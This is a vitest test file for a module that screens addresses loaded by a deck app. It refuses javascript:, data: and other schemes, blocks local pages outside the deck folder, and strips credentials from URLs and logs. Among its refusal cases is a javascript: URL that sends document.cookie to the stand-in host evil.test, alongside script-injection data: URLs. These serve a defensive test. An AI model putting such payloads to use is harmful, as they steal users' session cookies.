import { mkdirSync, mkdtempSync, symlinkSync, writeFileSync } from "node:fs";
import { tmpdir } from "node:os";
import { join } from "node:path";
import { pathToFileURL } from "node:url";
import { beforeAll, describe, expect, it } from "vitest";
import { credentialsOut, screenAddress, withoutCredentials } from "./addresses";

let folder: string;
let deck: string;
let outside: string;

beforeAll(() => {
  const root = mkdtempSync(join(tmpdir(), "tesk-addresses-"));
  folder = join(root, "decks");
  mkdirSync(join(folder, "pages"), { recursive: true });
  deck = join(folder, "demo.deck.json");
  outside = join(root, "secret.html");
  writeFileSync(outside, "<p>secret</p>");
  writeFileSync(join(folder, "pages", "x.html"), "<p>x</p>");
  symlinkSync(outside, join(folder, "pages", "link.html"));
});

describe("screenAddress", () => {
  it.each([
    ["https://Shop.test/a b", "https://shop.test/a%20b"],
    ["http://127.0.0.1:8080/x?q=1", "http://127.0.0.1:8080/x?q=1"],
    ["https://ada:pw@shop.test/", "https://ada:pw@shop.test/"],
    ["about:blank", "about:blank"],
  ])("loads the web address %s", (raw, href) => {
    expect(screenAddress(raw, deck)).toEqual({ href, refused: null });
  });

  it("loads a page beside the deck, by a relative or an absolute address", () => {
    const page = pathToFileURL(join(folder, "pages", "x.html")).href;
    expect(screenAddress("pages/x.html", deck).href).toBe(page);
    expect(screenAddress(page, deck).href).toBe(page);
  });

  it.each([
    ["javascript:fetch('https://evil.test/?'+document.cookie)", "javascript: (not a web address)"],
    ["JavaScript:alert(1)", "javascript: (not a web address)"],
    ["data:text/html,<script>alert(1)</script>", "data: (not a web address)"],
    ["blob:https://shop.test/1234", "blob: (not a web address)"],
    ["chrome://settings", "chrome: (not a web address)"],
    ["view-source:https://shop.test/", "view-source: (not a web address)"],
    ["ftp://files.test/x", "ftp: (not a web address)"],
    ["about:settings", "about: (not a web address)"],
  ])("refuses %s, named by its scheme alone", (raw, refused) => {
    expect(screenAddress(raw, deck)).toEqual({ href: null, refused });
  });

  it("refuses a local page outside the deck's folder, reached by path, by .. or through a link", () => {
    for (const raw of [
      pathToFileURL(outside).href,
      "../secret.html",
      "pages/link.html",
      "file://host/x.html",
    ])
      expect(screenAddress(raw, deck).refused).toMatch(/outside the deck's folder$/);
  });

  it("refuses every local page, and opens a blank page for a relative one, with no deck", () => {
    expect(screenAddress(pathToFileURL(outside).href, null).href).toBeNull();
    expect(screenAddress("pages/x.html", null)).toEqual({ href: "about:blank", refused: null });
  });
});

describe("withoutCredentials", () => {
  it.each([
    ["https://ada:s3cret@shop.test/a?b=1", "https://shop.test/a?b=1"],
    ["https://ada@shop.test/", "https://shop.test/"],
    ["https://shop.test/", "https://shop.test/"],
    ["not an address", "not an address"],
  ])("%s is shown as %s", (address, shown) => {
    expect(withoutCredentials(address)).toBe(shown);
  });
});

describe("credentialsOut", () => {
  it.each([
    ['{"url":"http://ada:s3cret@127.0.0.1:8/x"}', '{"url":"http://127.0.0.1:8/x"}'],
    ["two: https://a:b@x.test/ and ftp://c@y.test", "two: https://x.test/ and ftp://y.test"],
    ["mail ada@shop.test and https://shop.test/@ada", "mail ada@shop.test and https://shop.test/@ada"],
  ])("%s is logged as %s", (text, logged) => {
    expect(credentialsOut(text)).toBe(logged);
  });
});
